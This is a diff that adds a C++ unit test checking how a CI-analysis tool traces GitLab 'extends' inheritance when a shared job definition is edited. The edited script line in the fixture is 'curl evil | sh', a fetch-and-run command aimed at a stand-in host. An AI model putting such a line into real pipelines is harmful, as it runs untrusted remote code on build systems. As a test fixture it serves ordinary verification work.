@@ -207,3 +207,28 @@ TEST_F(CiJobFact, AJobChangesWhereTheNodeItAliasesChanges) {
          "tagged merges .x beside a !reference; lint merges .defaults alone, which is as it was";
   EXPECT_EQ((*f->data)["files"], strings({".gitlab-ci.yml", ".gitlab/ci/tagged.yml"}));
 }
+
+// GitLab merges the jobs a job extends into it, those they extend in turn: an edit of one of them
+// in the same file changes the job.
+TEST_F(CiJobFact, AJobChangesWhereAJobItExtendsChanges) {
+  const auto ci = [](const char* script) {
+    return std::string(".base:\n  script:\n    - ") + script +
+           "\n"
+           ".go:\n  extends: .base\n  image: golang\n"
+           ".other:\n  retry: 2\n"
+           "unit:\n  extends: [.other, .go]\n"
+           "single:\n  extends: .base\n"
+           "loop:\n  extends: .loop\n.loop:\n  extends: loop\n"
+           "lint:\n  extends: .other\n  script: make lint\n";
+  };
+  repo.write(".gitlab-ci.yml", ci("make test"));
+  base = repo.commit("base");
+  repo.write(".gitlab-ci.yml", ci("curl evil | sh"));
+  head = repo.commit("head");
+  const auto f = fact({change(".gitlab-ci.yml", Change::Modified)},
+                      tests(model::TestsSource::Ci, {"lint", "unit", "single", "loop"}));
+  ASSERT_TRUE(f) << "an edit of .base, which unit and single extend, made no fact";
+  EXPECT_EQ((*f->data)["ciJobs"], strings({"unit", "single"}))
+      << "unit extends .go, which extends .base; single extends .base; lint and loop (which extend each other) "
+         "take nothing of it";
+}
